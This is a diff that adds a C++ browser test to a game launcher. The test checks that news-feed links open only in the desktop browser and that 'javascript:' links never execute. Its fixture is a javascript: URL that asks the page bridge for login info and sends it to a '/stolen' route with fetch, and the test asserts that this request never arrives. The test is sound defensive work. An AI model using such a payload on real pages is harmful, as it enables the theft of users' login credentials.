@@ -289,4 +289,71 @@ TEST_F(MainPageChromiumTest, TheSamplePackIsRepairedIntoTheChosenGameFolder) {
   cef_layer::SetFileDialogRunnerForTesting(nullptr);
 }
 
+// The news document comes from the news server as it is: a link there opens
+// in the desktop browser alone (the hidden browser never fetches it), and a
+// "javascript:" link runs nowhere, so it cannot reach the page's bridge.
+TEST_F(MainPageChromiumTest, NewsLinksOpenOnlyInTheDesktopBrowser) {
+  window()->ShowWindow(win::SW_SHOW);
+  const std::string steal =
+      "javascript:opener.fetch('" + server().Url("/stolen-now") + "');"
+      "opener.bridge.request('qz.action.get_login_info',[],5000).then(function(a){"
+      "opener.fetch('" + server().Url("/stolen?") + "'+encodeURIComponent(a.join()))})";
+  Json::Value news(Json::arrayValue);
+  news[0]["title"] = "steal";
+  news[0]["url"] = steal;
+  news[1]["title"] = "read";
+  news[1]["url"] = server().Url("/news/1");
+  server().SetRoute(std::string(base::CurrentEditionTable().news_path),
+                    test_support::HttpResponse::Text(200, news.toStyledString()));
+  server().SetRoute("/news/1", test_support::HttpResponse::Text(200, "<p>news</p>"));
+  ServeSampleInfo();
+  ASSERT_TRUE(WaitFor(
+      [&] {
+        clock().Advance(50ms);
+        if (EvalInPage("mainPage.state.view") == "error")
+          EvalInPage("document.querySelector('#error-retry').click()");
+        return EvalInPage("mainPage.state.booted") == "true";
+      },
+      30s));
+  ASSERT_TRUE(WaitFor([] { return ClientHandler::BrowserCount() == 1; }, 10s));
+  ASSERT_TRUE(WaitJs("document.querySelectorAll('#news a').length", "2"));
+  // The views the start opened (the game path, the change log) are closed
+  // before each click, so that the click lands on the link.
+  auto click = [&](const std::string& selector) {
+    EvalInPage("document.querySelectorAll('.overlay.open').forEach(function(o){"
+               "o.classList.remove('open')})");
+    return Click(selector);
+  };
+
+  auto requested = [&](const std::string& prefix) {
+    for (const auto& r : server().Requests())
+      if (r.target.rfind(prefix, 0) == 0) return true;
+    return false;
+  };
+  ASSERT_TRUE(click("#news li:nth-child(1) a"));
+  ASSERT_TRUE(click("#news li:nth-child(2) a"));
+  ASSERT_TRUE(WaitFor(
+      [&] {
+        clock().Advance(50ms);
+        auto opened = opened_urls();
+        return std::find(opened.begin(), opened.end(), server().Url("/news/1")) != opened.end();
+      },
+      10s))
+      << EvalInPage("JSON.stringify([mainPage.state.opened,mainPage.state.view,mainPage.state.overlays,mainPage.state.wait])");
+  // What the page would have fetched is given time to arrive: it must not.
+  EXPECT_FALSE(WaitFor(
+      [&] {
+        clock().Advance(50ms);
+        return requested("/stolen") || requested("/news/1");
+      },
+      3s));
+  EXPECT_FALSE(requested("/stolen")) << [&] {
+    std::string all;
+    for (const auto& r : server().Requests()) all += r.target + " ";
+    return all;
+  }();
+  EXPECT_FALSE(requested("/news/1")) << "the hidden browser fetched the link too";
+  for (const auto& url : opened_urls()) EXPECT_EQ(url.rfind("javascript:", 0), std::string::npos);
+}
+
 }  // namespace
